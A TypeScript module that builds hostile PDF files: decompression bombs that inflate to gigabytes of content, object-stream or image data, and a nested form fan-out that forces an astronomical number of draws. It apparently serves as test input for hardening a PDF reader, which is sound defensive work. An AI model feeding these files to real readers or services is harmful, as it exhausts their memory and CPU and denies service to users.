// Decompression bombs and a drawing fan-out: small files that make a reader inflate gigabytes or
// paint without end. Each is made in milliseconds and never holds the inflated data: a deflate
// block of a few megabytes of the repeated text is made once (ending in a full flush, so it
// refers to nothing before it) and repeated; its zlib checksum is combined arithmetically.

import { deflateRawSync, deflateSync, constants as zlibConstants } from 'node:zlib';

const MB = 1024 * 1024;
const GB = 1024 * MB;
/** Inflated bytes of one repeated deflate block. */
const BLOCK_BYTES = 4 * MB;
const ADLER_BASE = 65521;

/** Adler-32 of `bytes`, as zlib computes it. */
function adler32(bytes: Uint8Array): number {
  let a = 1;
  let b = 0;
  for (let i = 0; i < bytes.length; ) {
    const end = Math.min(bytes.length, i + 5552);
    for (; i < end; i++) {
      a += bytes[i];
      b += a;
    }
    a %= ADLER_BASE;
    b %= ADLER_BASE;
  }
  return ((b << 16) | a) >>> 0;
}

/** Adler-32 of A followed by B, from the two checksums and B's length (zlib's adler32_combine). */
function adler32Combine(first: number, second: number, secondLength: number): number {
  const rem = secondLength % ADLER_BASE;
  let sum1 = first & 0xffff;
  let sum2 = (rem * sum1) % ADLER_BASE;
  sum1 += (second & 0xffff) + ADLER_BASE - 1;
  sum2 += ((first >>> 16) & 0xffff) + ((second >>> 16) & 0xffff) + ADLER_BASE - rem;
  if (sum1 >= ADLER_BASE) sum1 -= ADLER_BASE;
  if (sum1 >= ADLER_BASE) sum1 -= ADLER_BASE;
  if (sum2 >= ADLER_BASE << 1) sum2 -= ADLER_BASE << 1;
  if (sum2 >= ADLER_BASE) sum2 -= ADLER_BASE;
  return ((sum2 << 16) | sum1) >>> 0;
}

/**
 * A zlib stream inflating to `head`, then `pattern` repeated until about `totalBytes` (whole
 * blocks of BLOCK_BYTES), then `tail`.
 */
export function zlibOfRepeats(
  head: Uint8Array,
  pattern: Uint8Array,
  totalBytes: number,
  tail: Uint8Array = new Uint8Array(0),
): Uint8Array {
  const block = new Uint8Array(BLOCK_BYTES - (BLOCK_BYTES % pattern.length));
  for (let i = 0; i < block.length; i += pattern.length) block.set(pattern, i);
  const raw = (bytes: Uint8Array) => new Uint8Array(deflateRawSync(bytes, { level: 9 }));
  // A full flush leaves the stream open, byte-aligned, and its next block refers to nothing before.
  const open = (bytes: Uint8Array) =>
    new Uint8Array(deflateRawSync(bytes, { level: 9, finishFlush: zlibConstants.Z_FULL_FLUSH }));
  const headPart = open(head);
  const blockPart = open(block);
  const tailPart = raw(tail);
  const copies = Math.max(1, Math.round((totalBytes - head.length - tail.length) / block.length));
  let check = adler32(head);
  const blockCheck = adler32(block);
  for (let i = 0; i < copies; i++) check = adler32Combine(check, blockCheck, block.length);
  check = adler32Combine(check, adler32(tail), tail.length);
  const out = new Uint8Array(2 + headPart.length + blockPart.length * copies + tailPart.length + 4);
  out.set([0x78, 0xda]);
  let at = 2;
  out.set(headPart, at);
  at += headPart.length;
  for (let i = 0; i < copies; i++, at += blockPart.length) out.set(blockPart, at);
  out.set(tailPart, at);
  at += tailPart.length;
  new DataView(out.buffer).setUint32(at, check);
  return out;
}

const latin1 = (text: string) => Uint8Array.from(text, (c) => c.charCodeAt(0));

/** A PDF object: its dictionary and, for a stream, its data (/Length is added). */
interface PdfObject {
  dict: string;
  stream?: Uint8Array;
}

/** A PDF of the numbered objects 1..n (object 1 the catalog) with a cross-reference table. */
function pdfOf(objects: PdfObject[]): Uint8Array {
  const parts: Uint8Array[] = [latin1('%PDF-1.7\n%\xe2\xe3\xcf\xd3\n')];
  let size = parts[0].length;
  const push = (p: Uint8Array) => {
    parts.push(p);
    size += p.length;
  };
  const offsets: number[] = [];
  objects.forEach((o, i) => {
    offsets.push(size);
    if (o.stream) {
      push(latin1(`${i + 1} 0 obj\n${o.dict.replace(/>>$/, `/Length ${o.stream.length} >>`)}\n`));
      push(latin1('stream\n'));
      push(o.stream);
      push(latin1('\nendstream\nendobj\n'));
    } else {
      push(latin1(`${i + 1} 0 obj\n${o.dict}\nendobj\n`));
    }
  });
  let xref = `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n`;
  for (const o of offsets) xref += `${String(o).padStart(10, '0')} 00000 n \n`;
  xref += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${size}\n%%EOF\n`;
  push(latin1(xref));
  return concat(parts);
}

function concat(parts: Uint8Array[]): Uint8Array {
  const out = new Uint8Array(parts.reduce((n, p) => n + p.length, 0));
  let at = 0;
  for (const p of parts) {
    out.set(p, at);
    at += p.length;
  }
  return out;
}

const CATALOG = '<< /Type /Catalog /Pages 2 0 R >>';
const PAGES = '<< /Type /Pages /Kids [3 0 R] /Count 1 >>';
const page = (resources: string) =>
  `<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 200] /Resources ${resources} /Contents 4 0 R >>`;

/** One page whose content stream inflates to about `bytes` of `q Q ` operators. */
export function contentStreamBomb(bytes = 2 * GB): Uint8Array {
  return pdfOf([
    { dict: CATALOG },
    { dict: PAGES },
    { dict: page('<< >>') },
    {
      dict: '<< /Filter /FlateDecode >>',
      stream: zlibOfRepeats(latin1('0 0 1 rg '), latin1('q Q '), bytes, latin1('0 0 50 50 re f')),
    },
  ]);
}

/** One page whose content stream is deflated twice; the inner layer inflates to `bytes` zeros. */
export function nestedFlateBomb(bytes = 4 * GB): Uint8Array {
  const inner = zlibOfRepeats(new Uint8Array(0), new Uint8Array(1), bytes);
  return pdfOf([
    { dict: CATALOG },
    { dict: PAGES },
    { dict: page('<< >>') },
    {
      dict: '<< /Filter [/FlateDecode /FlateDecode] >>',
      stream: new Uint8Array(deflateSync(inner, { level: 9 })),
    },
  ]);
}

/**
 * The page tree lives in an object stream whose data inflates to `bytes` (the objects, then
 * spaces): nothing of the document can be read without inflating it. A cross-reference stream
 * points into it.
 */
export function objectStreamBomb(bytes = 2 * GB): Uint8Array {
  const inside = [CATALOG, PAGES, page('<< >>')];
  let header = '';
  let body = '';
  inside.forEach((o, i) => {
    header += `${i + 1} ${body.length} `;
    body += `${o}\n`;
  });
  const first = header.length;
  const data = zlibOfRepeats(latin1(header + body), latin1(' '), bytes);
  const parts: Uint8Array[] = [latin1('%PDF-1.7\n%\xe2\xe3\xcf\xd3\n')];
  let size = parts[0].length;
  const push = (p: Uint8Array) => {
    parts.push(p);
    size += p.length;
  };
  const content = latin1('0 0 1 rg 0 0 50 50 re f');
  const offsets: number[] = [];
  offsets[4] = size;
  push(latin1(`4 0 obj\n<< /Length ${content.length} >>\nstream\n`));
  push(content);
  push(latin1('\nendstream\nendobj\n'));
  offsets[5] = size;
  push(
    latin1(
      `5 0 obj\n<< /Type /ObjStm /N ${inside.length} /First ${first} /Filter /FlateDecode /Length ${data.length} >>\nstream\n`,
    ),
  );
  push(data);
  push(latin1('\nendstream\nendobj\n'));
  // Cross-reference stream (object 6): entries of 1 + 4 + 2 bytes.
  const xrefAt = size;
  const entries = new Uint8Array(7 * 7);
  const entry = (n: number, type: number, field2: number, field3: number) => {
    const e = n * 7;
    entries[e] = type;
    new DataView(entries.buffer).setUint32(e + 1, field2);
    new DataView(entries.buffer).setUint16(e + 5, field3);
  };
  entry(0, 0, 0, 0xffff);
  for (let i = 0; i < inside.length; i++) entry(i + 1, 2, 5, i);
  entry(4, 1, offsets[4], 0);
  entry(5, 1, offsets[5], 0);
  entry(6, 1, xrefAt, 0);
  push(
    latin1(
      `6 0 obj\n<< /Type /XRef /Size 7 /W [1 4 2] /Root 1 0 R /Length ${entries.length} >>\nstream\n`,
    ),
  );
  push(entries);
  push(latin1(`\nendstream\nendobj\nstartxref\n${xrefAt}\n%%EOF\n`));
  return concat(parts);
}

/** A small page drawing one grey image of side × side pixels whose data inflates from a few MB. */
export function imageBomb(side = 50_000): Uint8Array {
  return pdfOf([
    { dict: CATALOG },
    { dict: PAGES },
    { dict: page('<< /XObject << /Im 5 0 R >> >>') },
    { dict: '<< >>', stream: latin1('q 200 0 0 200 0 0 cm /Im Do Q') },
    {
      dict: `<< /Type /XObject /Subtype /Image /Width ${side} /Height ${side} /ColorSpace /DeviceGray /BitsPerComponent 8 /Filter /FlateDecode >>`,
      stream: zlibOfRepeats(new Uint8Array(0), new Uint8Array([0x80]), side * side),
    },
  ]);
}

/** Forms each drawing the next form `fan` times, `levels` deep: fan^levels paints of a square. */
export function formFanOut(levels = 40, fan = 4): Uint8Array {
  // Objects: 1 catalog, 2 pages, 3 page, 4 page content, 5.. the forms (the last draws a square).
  const forms: PdfObject[] = [];
  for (let i = 0; i < levels; i++) {
    const last = i === levels - 1;
    const draw = last ? '0 0 1 1 re f' : Array.from({ length: fan }, () => 'q /F Do Q').join(' ');
    const resources = last ? '<< >>' : `<< /XObject << /F ${6 + i} 0 R >> >>`;
    forms.push({
      dict: `<< /Type /XObject /Subtype /Form /BBox [0 0 200 200] /Resources ${resources} >>`,
      stream: latin1(draw),
    });
  }
  return pdfOf([
    { dict: CATALOG },
    { dict: PAGES },
    { dict: page('<< /XObject << /F 5 0 R >> >>') },
    { dict: '<< >>', stream: latin1('/F Do') },
    ...forms,
  ]);
}

/** Every hostile file here by name, made with its default size. */
export const bombs: Record<string, () => Uint8Array> = {
  'content stream': () => contentStreamBomb(),
  'nested Flate': () => nestedFlateBomb(),
  'object stream': () => objectStreamBomb(),
  image: () => imageBomb(),
  'form fan-out': () => formFanOut(),
};
